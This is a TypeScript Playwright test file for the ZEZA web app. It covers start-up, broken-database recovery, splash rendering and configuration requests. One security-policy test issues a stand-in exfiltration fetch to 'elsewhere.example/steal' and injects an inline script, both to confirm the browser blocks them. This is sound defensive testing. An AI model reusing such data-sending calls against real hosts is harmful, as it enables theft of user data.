import { readFileSync } from 'node:fs';
import { afterAll, beforeAll, expect, inject, test } from 'vitest';
import type { Browser } from 'playwright-core';
import { launchBrowser } from './browser.ts';
import { screenshot } from './screenshot.ts';

// The build names no version: the app shows the package's.
const { version } = JSON.parse(readFileSync('package.json', 'utf8')) as { version: string };

let browser: Browser;
beforeAll(async () => {
  browser = await launchBrowser();
});
afterAll(async () => {
  await browser?.close();
});

test('the app starts in a phone-sized window with its overlays and without console errors', async () => {
  const page = await browser.newPage({ viewport: { width: 400, height: 800 } });
  const errors: string[] = [];
  page.on('console', (msg) => {
    if (msg.type() === 'error') errors.push(msg.text());
  });
  page.on('pageerror', (err) => errors.push(err.message));
  await page.goto(inject('appUrl'));
  await page.getByTestId('app-root').waitFor();
  await page.getByTestId('splash-page').waitFor();
  expect(await page.title()).toBe('ZEZA');
  // WalletConnect needs an account: a signed-out start has no box.
  expect(await page.getByTestId('wallet-connect-box').count()).toBe(0);
  await screenshot(page, 'app_start');
  expect(errors).toEqual([]);
});

test('the app starts when its databases are broken', async () => {
  const page = await browser.newPage({ viewport: { width: 400, height: 800 } });
  // A page of the app's origin without the app, which would hold the databases open.
  const blank = new URL('/blank-for-test', inject('appUrl')).href;
  await page.route(blank, (route) => route.fulfill({ contentType: 'text/html', body: '<p>blank' }));
  await page.goto(blank);
  // Databases without their object stores, and a fresh install, so that the
  // first run's wipe meets the broken secure-store database.
  await page.evaluate(async () => {
    localStorage.clear();
    const remake = (name: string) =>
      new Promise<void>((resolve, reject) => {
        const gone = indexedDB.deleteDatabase(name);
        gone.onsuccess = () => {
          const made = indexedDB.open(name, 1);
          made.onsuccess = () => {
            made.result.close();
            resolve();
          };
          made.onerror = () => reject(made.error);
        };
        gone.onerror = () => reject(gone.error);
      });
    await remake('zeza-box-cache_box');
    await remake('zeza-secure-values');
  });
  const errors: string[] = [];
  page.on('pageerror', (err) => errors.push(err.message));
  await page.goto(inject('appUrl'));
  // The splash page of the started app, not the entry's first frame.
  await page.locator('[data-testid="app-root"] [data-testid="splash-page"]').waitFor();
  expect(errors).toEqual([]);
  // Both were made anew.
  const stores = (name: string) =>
    page.evaluate(
      (db) =>
        new Promise<string[]>((resolve) => {
          const req = indexedDB.open(db);
          req.onsuccess = () => {
            resolve([...req.result.objectStoreNames]);
            req.result.close();
          };
        }),
      name,
    );
  expect(await stores('zeza-box-cache_box')).toEqual(['entries']);
  expect(await stores('zeza-secure-values')).toEqual(['entries']);
  await page.close();
});

test('the page policy refuses connections to unnamed hosts, inline scripts and objects', async () => {
  const page = await browser.newPage();
  await page.goto(inject('appUrl'));
  await page.getByTestId('splash-page').waitFor();
  const refused = await page.evaluate(async () => {
    const violations: string[] = [];
    document.addEventListener('securitypolicyviolation', (e) =>
      violations.push(e.effectiveDirective),
    );
    const fetched = await fetch('https://elsewhere.example/steal?x=1').then(
      () => 'fetched',
      () => 'refused',
    );
    const script = document.createElement('script');
    script.textContent = 'window.__inlineRan = true';
    document.body.append(script);
    const object = document.createElement('object');
    object.data = '/favicon.svg';
    document.body.append(object);
    await new Promise((r) => setTimeout(r, 200));
    return {
      fetched,
      inlineRan: (window as unknown as { __inlineRan?: boolean }).__inlineRan === true,
      violations: [...new Set(violations)].sort(),
    };
  });
  expect(refused).toEqual({
    fetched: 'refused',
    inlineRan: false,
    violations: ['connect-src', 'object-src', 'script-src-elem'],
  });
  await page.close();
});

test('the splash is on screen before the start-up code loads, and the splash page takes it over unchanged', async () => {
  const context = await browser.newContext({ viewport: { width: 390, height: 844 } });
  await context.addInitScript(() => {
    localStorage.setItem('zeza.pref.local_theme', JSON.stringify({ t: 'int', v: 2 }));
    localStorage.setItem('zeza.pref.local_language_tag', JSON.stringify({ t: 'string', v: 'ja' }));
    // How many splash drawings the page ever held at once.
    const w = window as unknown as { __splashMost: number };
    w.__splashMost = 0;
    new MutationObserver(() => {
      const n = document.querySelectorAll('[data-testid="splash-page"]').length;
      w.__splashMost = Math.max(w.__splashMost, n);
    }).observe(document, { childList: true, subtree: true });
  });
  const page = await context.newPage();
  const errors: string[] = [];
  page.on('pageerror', (err) => errors.push(err.message));
  // The start-up sequence is held back until the first frame has been looked at.
  let releaseStart!: () => void;
  const held = new Promise<void>((resolve) => (releaseStart = resolve));
  await page.route(/\/assets\/init_app-[^/]*\.js$/, async (route) => {
    await held;
    await route.continue();
  });
  const drawn = () =>
    page.evaluate(() => {
      const main = document.querySelector<HTMLElement>('[data-testid="splash-page"]')!;
      const box = main.getBoundingClientRect();
      return {
        inApp: main.closest('[data-testid="app-root"]') !== null,
        theme: document.documentElement.dataset.theme,
        texts: [...main.querySelectorAll('p')].map((p) => p.textContent),
        animation:
          main.querySelector<HTMLElement>('[data-testid="launch-animation"]')?.dataset.asset ??
          null,
        picture: main.querySelector('[data-testid="launch-animation"] > svg') !== null,
        box: [box.x, box.y, box.width, box.height],
        background: getComputedStyle(main).backgroundColor,
      };
    });
  await page.goto(inject('appUrl'));
  await page.getByTestId('splash-page').waitFor();
  const first = await drawn();
  expect(first.inApp).toBe(false);
  expect(first.theme).toBe('dark');
  expect(first.texts).toEqual(['Where 100x Happens!', `バージョン ${version}`]);
  expect(first.animation).toBe('assets/images/gif/launch_dark.gif');
  expect(first.picture).toBe(true);
  releaseStart();
  await page.locator('[data-testid="app-root"] [data-testid="splash-page"]').waitFor();
  await expect.poll(async () => (await drawn()).inApp).toBe(true);
  expect({ ...(await drawn()), inApp: false }).toEqual(first);
  expect(
    await page.evaluate(() => (window as unknown as { __splashMost: number }).__splashMost),
  ).toBe(1);
  expect(errors).toEqual([]);
  await context.close();
});

test('a start that got through forgets the reloads of the failed starts before it', async () => {
  const page = await browser.newPage({ viewport: { width: 390, height: 844 } });
  // The same tab's session storage, as a start that reloaded twice left it.
  const blank = new URL('/blank-for-test', inject('appUrl')).href;
  await page.route(blank, (route) => route.fulfill({ contentType: 'text/html', body: '<p>blank' }));
  await page.goto(blank);
  await page.evaluate(() => sessionStorage.setItem('zeza.start_reloads', '2'));
  await page.goto(inject('appUrl'));
  await page.locator('[data-testid="app-root"] [data-testid="splash-page"]').waitFor();
  await page.waitForFunction(() => sessionStorage.getItem('zeza.start_reloads') === null);
  await page.close();
});

test('a start sends each of its four configuration requests once', async () => {
  const context = await browser.newContext({ viewport: { width: 390, height: 844 } });
  const page = await context.newPage();
  const sent: string[] = [];
  page.on('request', (request) => sent.push(new URL(request.url()).pathname));
  await page.goto(inject('appUrl'));
  // The first start of a phone waits 2 s on the splash: long after the start's requests.
  await page.locator('[data-testid="welcome-page"]:visible').waitFor({ timeout: 10_000 });
  const startRequests = [
    '/app_config/production',
    '/account_gw/v1/default/urls',
    '/account_gw/v1/dapp/rpc',
    '/quote_gw/v1/chain/bar/types',
  ];
  expect(sent.filter((path) => startRequests.includes(path)).sort()).toEqual(
    [...startRequests].sort(),
  );
  await context.close();
});
